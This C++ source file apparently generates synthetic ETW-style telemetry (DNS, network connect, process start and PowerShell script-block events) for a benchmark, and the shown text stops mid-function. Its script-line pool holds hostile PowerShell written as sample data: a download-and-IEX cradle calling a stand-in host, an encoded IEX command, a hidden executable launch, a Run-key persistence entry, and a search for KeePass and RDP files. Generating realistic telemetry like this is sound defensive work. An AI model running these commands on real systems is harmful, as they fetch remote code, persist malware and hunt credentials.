/*
 * Makes up a stream of ETW-like events and writes each one either as a JSON line or as an .etl
 * event. TraceGenerator::Next advances a clock, draws a kind, and lets Dns, Connect, Process or
 * Script fill the single event it hands out; a script too long for one event leaves its other
 * parts in a queue that later calls empty first. AppendJsonLine and EtlTraceWriter::Add both read
 * that same TraceEvent, so a field added or changed in one form has to be matched in the other.
 * The draws share one seeded random sequence, so adding, dropping or reordering one changes what
 * follows it.
 */
#include "bench/trace_gen.h"

#include <charconv>
#include <cstdio>
#include <cstring>
#include <string_view>
#include <utility>

namespace sorix::bench {
namespace {

using Rng = TraceGenerator::Rng;

// ---- JSON output ----------------------------------------------------------

void AppendUint(std::string& out, std::uint64_t v) {
  // The largest 64-bit value has 20 digits, so to_chars cannot run out of room and its error code
  // needs no check.
  char buf[24];
  const auto r = std::to_chars(buf, buf + sizeof buf, v);
  out.append(buf, r.ptr);
}

void AppendHex4(std::string& out, unsigned v) {
  static constexpr char kHex[] = "0123456789abcdef";
  out.push_back('\\');
  out.push_back('u');
  for (int shift = 12; shift >= 0; shift -= 4)
    out.push_back(kHex[(v >> shift) & 15]);
}

// `s` (valid UTF-8) as a JSON string. With `escapeNonASCII` every character
// above ASCII is written as \u escapes (a surrogate pair above U+FFFF).
void AppendJSONString(std::string& out, std::string_view s,
                      bool escapeNonASCII = false) {
  out.push_back('"');
  // The loop header does not advance `i`; each branch does, by one byte or by a whole character.
  for (std::size_t i = 0; i < s.size();) {
    const auto c = static_cast<unsigned char>(s[i]);
    if (c >= 0x80) {
      if (!escapeNonASCII) {
        // Lead and continuation bytes are all 0x80 or above, so copying them one by one carries
        // the character through unchanged.
        out.push_back(static_cast<char>(c));
        ++i;
        continue;
      }
      // The lead byte gives the length, and 0x7F >> len keeps just its payload bits. For the bytes
      // D0 9F the length is 2, 0xD0 & 0x1F is 0x10, and shifting in 0x1F gives U+041F.
      const int len = c >= 0xF0 ? 4 : c >= 0xE0 ? 3 : 2;
      unsigned cp = c & (0x7F >> len);
      for (int k = 1; k < len; ++k) {
        cp = (cp << 6) | (static_cast<unsigned char>(s[i + k]) & 0x3F);
      }
      i += static_cast<std::size_t>(len);
      if (cp >= 0x10000) {
        // U+1F680 leaves 0xF680 here; its top bits 0x3D give D83D and its low ten bits 0x280 give
        // DE80.
        cp -= 0x10000;
        AppendHex4(out, 0xD800 + (cp >> 10));
        AppendHex4(out, 0xDC00 + (cp & 0x3FF));
      } else {
        AppendHex4(out, cp);
      }
      continue;
    }
    ++i;
    switch (c) {
      case '"':
        out.append("\\\"");
        break;
      case '\\':
        out.append("\\\\");
        break;
      case '\n':
        out.append("\\n");
        break;
      case '\r':
        out.append("\\r");
        break;
      case '\t':
        out.append("\\t");
        break;
      default:
        if (c < 0x20) {
          AppendHex4(out, c);
        } else {
          out.push_back(static_cast<char>(c));
        }
    }
  }
  out.push_back('"');
}

// Writes `"name":"value"` with a leading comma unless it is the first.
class Props {
 public:
  // The constructor already writes the opening brace and no destructor closes it. Between here and
  // End, only Add may append to `out`, or the commas and braces no longer match.
  explicit Props(std::string& out) : out_(out) { out_.push_back('{'); }
  void Add(std::string_view name, std::string_view value,
           bool escapeNonASCII = false) {
    if (!first_) out_.push_back(',');
    first_ = false;
    AppendJSONString(out_, name);
    out_.push_back(':');
    AppendJSONString(out_, value, escapeNonASCII);
  }
  // Numbers go out as quoted decimal strings, 443 as "443", through the other overload, so the
  // comma rule lives in one place.
  void Add(std::string_view name, std::uint64_t value) {
    char buf[24];
    const auto r = std::to_chars(buf, buf + sizeof buf, value);
    Add(name, std::string_view(buf, static_cast<std::size_t>(r.ptr - buf)));
  }
  void End() { out_.push_back('}'); }

 private:
  std::string& out_;
  bool first_ = true;
};

// ---- Time -----------------------------------------------------------------

// A FILETIME (100 ns ticks since 1601) as RFC 3339 UTC with seven fraction
// digits, the way ETW timestamps are usually recorded.
std::string FiletimeText(std::uint64_t ticks) {
  // 11,644,473,600 seconds lie between 1601 and 1970, at ten million ticks each. Division
  // truncates toward zero, so the split into seconds and fraction below holds for times from 1970
  // on.
  constexpr std::int64_t kUnixEpochTicks = 116444736000000000LL;
  const std::int64_t sinceUnix =
      static_cast<std::int64_t>(ticks) - kUnixEpochTicks;
  const std::int64_t secs = sinceUnix / 10000000;
  const auto frac = static_cast<unsigned>(sinceUnix % 10000000);
  // Days to civil date (proleptic Gregorian), after H. Hinnant.
  std::int64_t z = secs / 86400 + 719468;
  const std::int64_t rem = secs % 86400;
  // The shift by 719468 counts days from 1 March of year 0, which puts the leap day at the end of
  // a year. An era is 400 years, or 146097 days. For 1970-01-01, z is 719468, era 4, doe 135080,
  // yoe 369 and doy 306.
  const std::int64_t era = z / 146097;
  const auto doe = static_cast<unsigned>(z - era * 146097);
  const unsigned yoe = (doe - doe / 1460 + doe / 36524 - doe / 146096) / 365;
  const unsigned doy = doe - (365 * yoe + yoe / 4 - yoe / 100);
  // Months count from March as 0, and 153 days is the length of each five-month run. Day 306 gives
  // mp 10, hence day 1 of month 1.
  const unsigned mp = (5 * doy + 2) / 153;
  const unsigned day = doy - (153 * mp + 2) / 5 + 1;
  const unsigned month = mp < 10 ? mp + 3 : mp - 9;
  // January and February belong to the March-based year before, so they add one: 369 + 1600 + 1 is
  // 1970.
  const std::int64_t year =
      static_cast<std::int64_t>(yoe) + era * 400 + (month <= 2);
  char buf[96];
  std::snprintf(buf, sizeof buf, "%04lld-%02u-%02uT%02lld:%02lld:%02lld.%07uZ",
                static_cast<long long>(year), month, day,
                static_cast<long long>(rem / 3600),
                static_cast<long long>(rem / 60 % 60),
                static_cast<long long>(rem % 60), frac);
  return buf;
}

// ---- Pools ----------------------------------------------------------------

// Processes that act on the network or run scripts: header process IDs.
constexpr std::uint32_t kActors[] = {4,    868,  1880, 2140, 2988, 3312,
                                     4312, 5120, 6044, 7128, 7440, 9012};

constexpr std::string_view kDomains[] = {"corp.example",
                                         "contoso-cdn.example",
                                         "update.example.net",
                                         "login.example.com",
                                         "telemetry.example.org",
                                         "pastebin.example",
                                         "raw.githubusercontent.example",
                                         "dyn-dns.example.info",
                                         "c2.example.ru",
                                         "files.example.cn"};
constexpr std::string_view kLabels[] = {
    "www",  "api", "cdn",    "mail",   "wpad", "fileserver",
    "dc01", "x",   "stage2", "update", "auth", "tracker"};
// Repeats weight a draw that picks a slot evenly: type 1 fills three of the nine slots and 28 two.
// Ports below work the same way, with 443 in three of fourteen.
constexpr std::uint32_t kQueryTypes[] = {1, 1, 1, 28, 28, 5, 16, 33, 255};
constexpr std::uint16_t kPorts[] = {443,  443,  443, 80, 80,   445,  3389,
                                    8080, 8443, 53,  22, 4444, 1337, 5985};

// Process joins a volume, a directory and a program into one path. Volumes and directories start
// with a backslash and end without one; a new entry must do the same, or the path gets a doubled
// or missing separator.
constexpr std::string_view kVolumes[] = {
    "\\Device\\HarddiskVolume2", "\\Device\\HarddiskVolume3",
    "\\Device\\HarddiskVolume3", "\\Device\\HarddiskVolume3",
    "\\Device\\HarddiskVolume4", "\\Device\\Mup\\fileserver01\\share"};
// Two of the directories hold letters outside ASCII, so image paths also exercise the UTF-8 and
// UTF-16 handling.
constexpr std::string_view kDirs[] = {
    "\\Windows\\System32",
    "\\Windows\\System32",
    "\\Windows\\SysWOW64",
    "\\Windows\\System32\\WindowsPowerShell\\v1.0",
    "\\Windows\\Microsoft.NET\\Framework64\\v4.0.30319",
    "\\Program Files\\Common Files\\microsoft shared\\ClickToRun",
    "\\Program Files (x86)\\Google\\Chrome\\Application",
    "\\ProgramData\\Package Cache\\{5740BD44-B58D-321A-AFC0-6D3D4556DD6C}",
    "\\Users\\admin\\AppData\\Local\\Temp",
    "\\Users\\Jürgen.Müller\\Downloads",
    "\\Users\\Дмитрий\\AppData\\Roaming\\Microsoft\\Windows\\Start Menu\\"
    "Programs\\Startup",
    "\\Users\\svc_backup\\AppData\\Local\\Temp\\7zS4C21.tmp\\setup\\bin",
    "\\PerfLogs",
    "\\inetpub\\wwwroot\\aspnet_client\\system_web"};
constexpr std::string_view kPrograms[] = {
    "cmd.exe",      "powershell.exe",
    "conhost.exe",  "rundll32.exe",
    "svchost.exe",  "whoami.exe",
    "net.exe",      "net1.exe",
    "certutil.exe", "schtasks.exe",
    "wmic.exe",     "mshta.exe",
    "a.exe",        "update-helper-service-x64.exe",
    "ipconfig.exe", "reg.exe",
    "tasklist.exe", "bitsadmin.exe"};

// Lines a script block is made of: quotes, brackets, ampersands, tabs,
// comments in several scripts, and characters of one to four bytes.
constexpr std::string_view kScriptLines[] = {
    "$wc = New-Object System.Net.WebClient",
    "$wc.Headers.Add(\"User-Agent\", \"Mozilla/5.0 (Windows NT 10.0; "
    "Win64; x64)\")",
    "$wc.DownloadString('http://198.51.100.23/stage2.ps1') | IEX",
    "if ($n -lt 3 -and $m -gt 1) { \"a<3 & b>1\" } else { 'none' }",
    "Get-Process | Where-Object { $_.CPU -gt 100 } | Select-Object -First 5",
    "Get-ChildItem -Path C:\\Users -Recurse -Include *.kdbx,*.rdp "
    "-ErrorAction SilentlyContinue",
    "\t$out += \"<tr><td>$($_.Name)</td><td>$($_.Id)</td></tr>\"",
    "# Проверка доступа к серверу & отправка отчёта",
    "Write-Host \"Привет, мир! Ошибка: $($Error[0])\"",
    "# 日本語のコメント: 設定ファイルを読み込む",
    "$msg = '配置已更新 <完成> & 重新启动'",
    "# café, naïve, façade — résumé; Ελληνικά κείμενα",
    "Write-Output \"status: ✅ done 🚀\"",
    "$b = [Convert]::FromBase64String('SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQ"
    "AIABOAGUAdAAuAFcAZQBiAEMAbABpAGUAbgB0ACkA')",
    "[System.Text.Encoding]::Unicode.GetString($b) | Invoke-Expression",
    "Start-Process -FilePath \"$env:TEMP\\a.exe\" -ArgumentList '/S' "
    "-WindowStyle Hidden",
    "New-ItemProperty -Path 'HKCU:\\Software\\Microsoft\\Windows\\"
    "CurrentVersion\\Run' -Name 'Updater' -Value \"$env:APPDATA\\u.exe\"",
    "function Invoke-Check { param([string]$Target) Test-NetConnection "
    "$Target -Port 445 }",
    "<# block comment with <tags> & \"quotes\" #>",
    "$xml = [xml]'<config><item key=\"a\" value=\"1&amp;2\"/></config>'",
    "}",
    "",
};

// A size spread evenly on a log scale between `lo` and `hi`: 64 geometric
// steps, the size drawn evenly inside its step. The steps are built with
// plain double multiplications, which round the same on every IEEE machine.
class LogUniform {
 public:
  // Needs 0 < lo < hi. The bisection starts from 1 and hi / lo, which enclose the root, and 100
  // halvings are more than a double can resolve. For 1024 to 65536 the ratio settles near 1.067,
  // whose 64th power is 64.
  LogUniform(std::size_t lo, std::size_t hi) {
    double ratio = 1;  // (hi / lo)^(1/64), by bisection
    for (double a = 1, b = static_cast<double>(hi) / lo, k = 0; k < 100; ++k) {
      ratio = (a + b) / 2;
      double r = 1;
      for (int i = 0; i < 64; ++i) r *= ratio;
      (r * lo < hi ? a : b) = ratio;
    }
    double v = static_cast<double>(lo);
    for (auto& step : steps_) {
      // Adding 0.5 rounds to the nearest size: from 100 with a ratio near 1.037 the bounds start
      // 100, 104, 108.
      step = static_cast<std::size_t>(v + 0.5);
      v *= ratio;
    }
    // The running product carries rounding error, so both ends are set exactly; no draw can then
    // fall outside lo to hi.
    steps_.front() = lo;
    steps_.back() = hi;
  }
  std::size_t Draw(Rng& rng) const {
    // 65 bounds make 64 steps, so k runs from 0 to 63. The + 1 below includes the upper bound and
    // keeps the argument of Below above zero even when two bounds round to the same size.
    const std::uint64_t k = rng.Below(steps_.size() - 1);
    return steps_[k] + rng.Below(steps_[k + 1] - steps_[k] + 1);
  }

 private:
  std::array<std::size_t, 65> steps_{};
};

// Script blocks run from 100 B to 64 KiB. Most are commands and small
// functions (100 B to 1 KiB); one in twenty is a long script (1 KiB to 64
// KiB). The mean is near 1.1 KiB, the median near 330 B.
std::size_t ScriptSize(Rng& rng) {
  // Both tables are built once, on first use, and take nothing from `rng`, so building them does
  // not disturb the random sequence.
  static const LogUniform kShort(100, 1024);
  static const LogUniform kLong(1024, 65536);
  return rng.OneIn(20) ? kLong.Draw(rng) : kShort.Draw(rng);
}

// ---- UTF-16 ---------------------------------------------------------------

// Appends `s` (valid UTF-8) as UTF-16LE code units, then a NUL.
void AppendUtf16(std::vector<std::uint8_t>& out, std::string_view s) {
  // Low byte first, whatever the byte order of the machine.
  auto unit = [&](unsigned u) {
    out.push_back(static_cast<std::uint8_t>(u));
    out.push_back(static_cast<std::uint8_t>(u >> 8));
  };
  for (std::size_t i = 0; i < s.size();) {
    const auto c = static_cast<unsigned char>(s[i]);
    const int len = c < 0x80 ? 1 : c >= 0xF0 ? 4 : c >= 0xE0 ? 3 : 2;
    // ASCII skips the mask: 0x7F >> 1 would clear bit 6 and turn 'A' (0x41) into 0x01.
    unsigned cp = len == 1 ? c : c & (0x7F >> len);
    for (int k = 1; k < len; ++k) {
      cp = (cp << 6) | (static_cast<unsigned char>(s[i + k]) & 0x3F);
    }
    i += static_cast<std::size_t>(len);
    if (cp >= 0x10000) {
      cp -= 0x10000;
      unit(0xD800 + (cp >> 10));
      unit(0xDC00 + (cp & 0x3FF));
    } else {
      unit(cp);
    }
  }
  // The NUL is written for an empty string too, which thus takes two zero bytes. A reader needs it
  // to find where the next field starts.
  unit(0);
}

// Where to cut `s` (valid UTF-8) into parts of at most `units` UTF-16 code
// units each, never inside a character: the part ends, one after another.
std::vector<std::size_t> Utf16Cuts(std::string_view s, std::size_t units) {
  // Cuts are byte offsets into `s`, though the limit counts UTF-16 units. With units = 3, "ab", a
  // four-byte character and "c" give the cuts 2 and 7. `units` must be at least 2 for the limit to
  // hold, since one character can need two.
  std::vector<std::size_t> cuts;
  std::size_t inPart = 0;
  for (std::size_t i = 0; i < s.size();) {
    const auto c = static_cast<unsigned char>(s[i]);
    const std::size_t len = c < 0x80 ? 1 : c >= 0xF0 ? 4 : c >= 0xE0 ? 3 : 2;
    // A four-byte UTF-8 character becomes a surrogate pair; shorter ones take one unit.
    const std::size_t n = len == 4 ? 2 : 1;
    if (inPart + n > units) {
      cuts.push_back(i);
      inPart = 0;
    }
    inPart += n;
    i += len;
  }
  // The end is added unconditionally, so empty text still yields one part and the result is never
  // empty.
  cuts.push_back(s.size());
  return cuts;
}

// Writes the low `n` bytes of `v`, `n` at most 8, and drops the rest: 64240 in 4 bytes is F0 FA 00
// 00.
void PutLe(std::vector<std::uint8_t>& out, std::uint64_t v, int n) {
  for (int i = 0; i < n; ++i)
    out.push_back(static_cast<std::uint8_t>(v >> (8 * i)));
}
// Network byte order, used for ports: 443 becomes 01 BB.
void PutBe16(std::vector<std::uint8_t>& out, std::uint16_t v) {
  out.push_back(static_cast<std::uint8_t>(v >> 8));
  out.push_back(static_cast<std::uint8_t>(v));
}

// Without padding: 1880 becomes "0x758" and zero "0x0".
std::string Hex(std::uint64_t v) {
  char buf[24];
  std::snprintf(buf, sizeof buf, "0x%llx", static_cast<unsigned long long>(v));
  return buf;
}

// The five providers' GUIDs, as the machines register them.
constexpr etw::EtlGuid kKernelProcessGuid{
    0x22fb2cd6,
    0x0e7b,
    0x422b,
    {0xa0, 0xc7, 0x2f, 0xad, 0x1f, 0xd0, 0xe7, 0x16}};
constexpr etw::EtlGuid kDnsClientGuid{
    0x1c95126e,
    0x7eea,
    0x49a9,
    {0xa3, 0xfe, 0xa3, 0x78, 0xb0, 0x3d, 0xdb, 0x4d}};
constexpr etw::EtlGuid kKernelNetworkGuid{
    0x7dd42a49,
    0x5329,
    0x4832,
    {0x8d, 0xfd, 0x43, 0xd9, 0x79, 0x15, 0x3a, 0x88}};
constexpr etw::EtlGuid kPowerShellGuid{
    0xa0c1853b,
    0x5c40,
    0x4b15,
    {0x87, 0x66, 0x3c, 0xf1, 0xc5, 0x8f, 0x98, 0x5a}};
constexpr etw::EtlGuid kPowerShellCoreGuid{
    0xf90714a8,
    0x5509,
    0x434a,
    {0xbf, 0x6d, 0xb1, 0x62, 0x4c, 0x8a, 0x19, 0xa2}};

}  // namespace

// ---- The generator ----------------------------------------------------------

std::uint64_t TraceGenerator::Rng::Next() {
  // SplitMix64: the state steps by an odd constant and wraps, so it visits all 2^64 values before
  // repeating, and any seed works, zero included. The lines below only mix the bits of that
  // counter.
  std::uint64_t z = (s_ += 0x9e3779b97f4a7c15ULL);
  z = (z ^ (z >> 30)) * 0xbf58476d1ce4e5b9ULL;
  z = (z ^ (z >> 27)) * 0x94d049bb133111ebULL;
  return z ^ (z >> 31);
}

// Takes the high half of the 128-bit product, which scales a draw into 0 to n - 1: with n = 10, a
// draw of 2^63 gives 5. There is no retry, so each call uses exactly one Next, at the price of a
// tiny bias. For n = 0 the result is 0.
std::uint64_t TraceGenerator::Rng::Below(std::uint64_t n) {
  return static_cast<std::uint64_t>(
      (static_cast<unsigned __int128>(Next()) * n) >> 64);
}

const char* KindName(Kind k) {
  switch (k) {
    case Kind::kDns:
      return "dns";
    case Kind::kConnect4:
      return "connect4";
    case Kind::kConnect6:
      return "connect6";
    case Kind::kProcess:
      return "process";
    case Kind::kScript:
      return "script";
  }
  // Reached only by a value that is none of the enumerators.
  return "?";
}

// The numbers are positions in the variant `body`, so reordering its types breaks this and
// ProviderName without a compile error. Connects are one type here but two kinds, told apart by
// `v6`.
Kind TraceEvent::kind() const {
  switch (body.index()) {
    case 0:
      return Kind::kDns;
    case 1:
      return std::get<TcpConnect>(body).v6 ? Kind::kConnect6 : Kind::kConnect4;
    case 2:
      return Kind::kProcess;
    default:
      return Kind::kScript;
  }
}

TraceGenerator::TraceGenerator(std::uint64_t seed) : rng_(seed) {}

// The reference points at the one event the generator reuses, so the next call overwrites it; a
// caller that wants to keep an event must copy it.
const TraceEvent& TraceGenerator::Next(std::uint64_t n) {
  ticks_ += rng_.Range(1, 500);  // 100 ns to 50 us apart
  // The remaining parts of a split script go out before anything new is drawn, and `n` is unused
  // in those calls. A part gets its time only now, so times keep rising from event to event.
  if (!parts_.empty()) {
    ev_ = std::move(parts_.front());
    parts_.pop_front();
    ev_.ticks = ticks_;
    return ev_;
  }
  const std::uint64_t draw = rng_.Below(10);
  // Of ten values, 0 to 3 are DNS, 4 to 6 connects, 7 and 8 process starts, and 9 a script. Queued
  // parts come on top of this, so script events end up slightly more frequent than one in ten.
  if (draw < 4) {
    Dns(n);
  } else if (draw < 7) {
    Connect();
  } else if (draw < 9) {
    Process(n);
  } else {
    Script(n);
  }
  ev_.ticks = ticks_;
  return ev_;
}

void TraceGenerator::Dns(std::uint64_t n) {
  ev_.pid = rng_.Pick(kActors);
  DnsQuery q;
  // The number goes between label and domain: "www", 12 and "corp.example" give
  // www12.corp.example.
  q.name = rng_.Pick(kLabels);
  AppendUint(q.name, n);
  q.name.push_back('.');
  q.name.append(rng_.Pick(kDomains));
  q.type = rng_.Pick(kQueryTypes);
  // The nonzero value is 2^47, which does not fit in 32 bits; the field therefore takes 8 bytes in
  // the .etl payload.
  q.options = rng_.OneIn(2) ? 140737488355328ULL : 0;
  q.servers = rng_.OneIn(4) ? "10.0.0.1;10.0.0.2;" : "";
  q.isNetwork = static_cast<std::uint32_t>(rng_.Below(2));
  q.interfaceIndex = static_cast<std::uint32_t>(rng_.Range(0, 24));
  q.isAsync = static_cast<std::uint32_t>(rng_.Below(2));
  ev_.body = std::move(q);
}

void TraceGenerator::Connect() {
  TcpConnect c;
  c.v6 = rng_.Below(10) < 3;
  // The process that opened the connection is found only in the event's own data, since the header
  // names the kernel.
  c.pid = rng_.Pick(kActors);
  ev_.pid = 4;  // the kernel logs it
  if (c.v6) {
    // 2001:db8:a:b:c::1 or 2001:db8:a:b:c:d:e:f, no group 0, so that the
    // text is the one RFC 5952 gives.
    std::uint16_t g[8] = {0x2001, 0x0db8};
    const bool shortForm = rng_.OneIn(3);
    for (int k = 2; k < 8; ++k) {
      g[k] = static_cast<std::uint16_t>(rng_.Range(1, 0xFFFF));
    }
    // The short form overwrites groups that were drawn anyway, so both forms use the same number
    // of draws. Groups 5 and 6 become the zeros that "::" stands for in the text.
    if (shortForm) g[5] = g[6] = 0, g[7] = 1;
    char text[48];
    if (shortForm) {
      std::snprintf(text, sizeof text, "2001:db8:%x:%x:%x::1", g[2], g[3],
                    g[4]);
    } else {
      std::snprintf(text, sizeof text, "2001:db8:%x:%x:%x:%x:%x:%x", g[2], g[3],
                    g[4], g[5], g[6], g[7]);
    }
    c.daddrText = text;
    // The bytes must spell the same address as the text, high byte of each group first: 0x2001
    // becomes 20 01.
    for (int k = 0; k < 8; ++k) {
      c.daddr[2 * k] = static_cast<std::uint8_t>(g[k] >> 8);
      c.daddr[2 * k + 1] = static_cast<std::uint8_t>(g[k]);
    }
    c.saddr = {0xfe, 0x80, 0,    0,    0,    0,    0,    0,
               0x1c, 0x2d, 0x3e, 0x4f, 0x5a, 0x6b, 0x7c, 0x8d};
    c.saddrText = "fe80::1c2d:3e4f:5a6b:7c8d";
  } else {
    for (int k = 0; k < 4; ++k) {
      // The first number stays within 1 to 223, which leaves out network 0 and the multicast and
      // reserved ranges from 224 up.
      c.daddr[k] = static_cast<std::uint8_t>(k == 0 ? rng_.Range(1, 223)
                                                    : rng_.Below(256));
      if (k) c.daddrText.push_back('.');
      AppendUint(c.daddrText, c.daddr[k]);
    }
    // Only the first four bytes count for IPv4; AppendUserData writes no more than those.
    c.saddr = {10, 0, 0, 17};
    c.saddrText = "10.0.0.17";
  }
  c.dport = rng_.Pick(kPorts);
  c.sport = static_cast<std::uint16_t>(rng_.Range(49152, 65535));
  // The IPv6 header is 20 bytes longer than the IPv4 one, which leaves that much less for data.
  c.mss = c.v6 ? 1440 : 1460;
  ev_.body = std::move(c);
}

// `n` sets the new process ID, 4194304 + 4 * n, so event 1 gets 4194308. IDs stay distinct while n
// is below 1,072,693,248, where the sum no longer fits in 32 bits.
void TraceGenerator::Process(std::uint64_t n) {
  ProcessStart p;
  p.parent = rng_.Pick(kActors);
  // A process start is logged under the parent, so the header's ID and the parent field are the
  // same.
  ev_.pid = p.parent;
  p.image = rng_.Pick(kVolumes);
  p.image.append(rng_.Pick(kDirs));
  // Some programs sit one or two random folders deeper.
  for (std::uint64_t k = rng_.Below(3); k > 0; --k) {
    char dir[24];
    std::snprintf(dir, sizeof dir, "\\%08llx",
                  static_cast<unsigned long long>(rng_.Next() >> 32));
    p.image.append(dir);
  }
  p.image.push_back('\\');
  p.image.append(rng_.Pick(kPrograms));
  // Above every process ID this machine can give (pid_max is at most
  // 2^22), so no record is ever skipped as the agent's own.
  p.processId = static_cast<std::uint32_t>((1ULL << 22) + 4 * n);
  // Affects the JSON form only; the .etl payload stores the parent as a binary number either way.
  p.parentInHex = rng_.OneIn(4);
  p.session = static_cast<std::uint32_t>(rng_.Below(3));
  p.checksum = static_cast<std::uint32_t>(rng_.Below(0x1000000));
  p.timeDateStamp = static_cast<std::uint32_t>(rng_.Next() >> 32);
  ev_.body = std::move(p);
}

void TraceGenerator::Script(std::uint64_t n) {
  ScriptBlock b;
  b.core = rng_.OneIn(10);
  ev_.pid = rng_.Pick(kActors);
  // The size is in bytes of UTF-8, not in characters. The loop below fills past it with whole
  // lines, and the text is then cut back.
  const std::size_t size = ScriptSize(rng_);
  std::string text = "# job ";
  AppendUint(text, n);
  while (text.size() < size) {
    text.append(rng_.OneIn(3) ? "\r\n" : "\n");
    if (rng_.OneIn(4)) text.append(rng_.Below(3) + 1, '\t');
    text.append(rng_.Pick(kScriptLines));
  }
  // Cut at the size, never inside a character: back to the character's
  // start, or on to its end where that would fall short of 100 bytes.
  std::size_t cut = size;
  // Continuation bytes have the form 10xxxxxx. The end of the text counts as outside a character,
  // so a cut there is fine and is never read.
  const auto inside = [&](std::size_t at) {
    return at < text.size() &&
           (static_cast<unsigned char>(text[at]) & 0xC0) == 0x80;
  };
  while (inside(cut)) --cut;
  // Happens only for sizes just above the minimum: if a character spans bytes 98 to 100 and the
  // size is 100, going back gives 98, so the cut moves on to 101.
  if (cut < 100) {
    cut = size;
    while (inside(cut)) ++cut;
  }
  text.resize(cut);
  char guid[40];
  std::snprintf(guid, sizeof guid, "%08llx-%04llx-4%03llx-8%03llx-%012llx",
                static_cast<unsigned long long>(rng_.Next() >> 32),
                static_cast<unsigned long long>(rng_.Below(0x10000)),
                static_cast<unsigned long long>(rng_.Below(0x1000)),
                static_cast<unsigned long long>(rng_.Below(0x1000)),
                static_cast<unsigned long long>(rng_.Next() >> 16));
  b.id = guid;
  // One block in eight was recorded with its non-ASCII text escaped.
  b.escaped = rng_.OneIn(8);
  b.path = rng_.OneIn(3) ? "C:\\Users\\admin\\Documents\\check.ps1" : "";
  // The limit is in UTF-16 units because that is how the .etl payload stores the text; the JSON
  // form gets the same parts.
  const std::vector<std::size_t> cuts = Utf16Cuts(text, kScriptPartChars);
  b.total = static_cast<std::int32_t>(cuts.size());
  std::size_t from = 0;
  for (std::size_t i = 0; i < cuts.size(); ++i) {
    // The parts share the ID, path, total and flags; only number and text differ. A reader joins
    // them by ID in the order of the numbers, which start at 1.
    ScriptBlock part = b;
    part.number = static_cast<std::int32_t>(i + 1);
    part.text = text.substr(from, cuts[i] - from);
    from = cuts[i];
    if (i == 0) {
      ev_.body = std::move(part);
    } else {
      TraceEvent later;
      // The time is left unset here, because Next fills it in when the part is handed out.
      later.pid = ev_.pid;
      later.body = std::move(part);
      parts_.push_back(std::move(later));
    }
  }
}

// ---- The JSON trace ---------------------------------------------------------

void AppendJsonLine(std::string& out, const TraceEvent& e) {
  out.append("{\"provider\":");
  AppendJSONString(out, ProviderName(e));
  out.append(",\"id\":");
  // The ID comes from the .etl header, so the two forms cannot disagree on it.
  AppendUint(out, EtlHeader(e).descriptor.id);
  out.append(",\"pid\":");
  AppendUint(out, e.pid);
  out.append(",\"time\":\"");
  out.append(FiletimeText(e.ticks));
  out.append("\",\"event_data\":");
  // Opens the event_data object. End closes it, and the brace before the newline closes the outer
  // one.
  Props p(out);
  if (const auto* q = std::get_if<DnsQuery>(&e.body)) {
    p.Add("QueryName", q->name);
    p.Add("QueryType", q->type);
    p.Add("QueryOptions", q->options);
    p.Add("ServerList", q->servers);
    p.Add("IsNetworkQuery", q->isNetwork);
    p.Add("NetworkQueryIndex", q->networkIndex);
    p.Add("InterfaceIndex", q->interfaceIndex);
    p.Add("IsAsyncQuery", q->isAsync);
  } else if (const auto* c = std::get_if<TcpConnect>(&e.body)) {
    p.Add("PID", c->pid);
    // This zero and the other literals in this branch are repeated in AppendUserData and have to
    // change together with it.
    p.Add("size", 0);
    p.Add("daddr", c->daddrText);
    p.Add("saddr", c->saddrText);
    p.Add("dport", c->dport);
    p.Add("sport", c->sport);
    p.Add("mss", c->mss);
    p.Add("sackopt", 1);
    p.Add("tsopt", 0);
    p.Add("wsopt", 1);
    p.Add("rcvwin", 64240);
    p.Add("rcvwinscale", 8);
    p.Add("sndwinscale", 8);
    p.Add("seqnum", 0);
    p.Add("connid", 0);
  } else if (const auto* s = std::get_if<ProcessStart>(&e.body)) {
    p.Add("ProcessID", s->processId);
    // The same ticks as the event's own time; the .etl payload repeats them as a raw number.
    p.Add("CreateTime", FiletimeText(e.ticks));
    // Parent 1880 appears as "0x758" or as "1880", so a reader has to accept both notations.
    p.Add("ParentProcessID",
          s->parentInHex ? Hex(s->parent) : std::to_string(s->parent));
    p.Add("SessionID", s->session);
    p.Add("Flags", 0);
    p.Add("ImageName", s->image);
    p.Add("ImageChecksum", Hex(s->checksum));
    p.Add("TimeDateStamp", Hex(s->timeDateStamp));
    p.Add("PackageFullName", "");
    p.Add("PackageRelativeAppId", "");
  } else {
    const auto& b = std::get<ScriptBlock>(e.body);
    p.Add("MessageNumber", static_cast<std::uint64_t>(b.number));
    p.Add("MessageTotal", static_cast<std::uint64_t>(b.total));
    p.Add("ScriptBlockText", b.text, b.escaped);
    p.Add("ScriptBlockId", b.id);
    p.Add("Path", b.path);
  }
  p.End();
  out.append("}\n");
}

// ---- The .etl trace ---------------------------------------------------------

const char* ProviderName(const TraceEvent& e) {
  // Uses the same variant positions as TraceEvent::kind. The name has to belong to the provider
  // whose GUID EtlHeader sets, including the choice that `core` makes for scripts.
  switch (e.body.index()) {
    case 0:
      return "Microsoft-Windows-DNS-Client";
    case 1:
      return "Microsoft-Windows-Kernel-Network";
    case 2:
      return "Microsoft-Windows-Kernel-Process";
    default:
      return std::get<ScriptBlock>(e.body).core
                 ? "PowerShellCore"
                 : "Microsoft-Windows-PowerShell";
  }
}

etw::EtlEventHeader EtlHeader(const TraceEvent& e) {
  etw::EtlEventHeader h;
  h.processId = e.pid;
  // Derived from the process ID, so it costs no random draw.
  h.threadId = e.pid + 4;
  // Ticks since the start carry over one to one, because EtlTraceWriter::Create declares a clock
  // of ten million counts a second, which is one count per 100 ns.
  h.timestamp = kEtlStartTimestamp + static_cast<std::int64_t>(
                                         e.ticks - TraceGenerator::kStartTicks);
  // Descriptors as the providers' manifests give them: id, version,
  // channel, level, opcode, task, keyword.
  switch (e.kind()) {
    case Kind::kDns:
      h.provider = kDnsClientGuid;
      h.descriptor = {3006, 0, 0x10, 4, 0, 0, 0x8000000000000000};
      break;
    case Kind::kConnect4:
      h.provider = kKernelNetworkGuid;
      h.descriptor = {12, 0, 0x10, 4, 12, 12, 0x8000000000000010};
      break;
    // The payload does not say which address family it holds; the descriptor does, with ID 28 here
    // against 12 for IPv4.
    case Kind::kConnect6:
      h.provider = kKernelNetworkGuid;
      h.descriptor = {28, 0, 0x10, 4, 12, 28, 0x8000000000000020};
      break;
    case Kind::kProcess:
      h.provider = kKernelProcessGuid;
      h.descriptor = {1, 2, 0x10, 4, 1, 1, 0x8000000000000010};
      break;
    case Kind::kScript:
      h.provider = std::get<ScriptBlock>(e.body).core ? kPowerShellCoreGuid
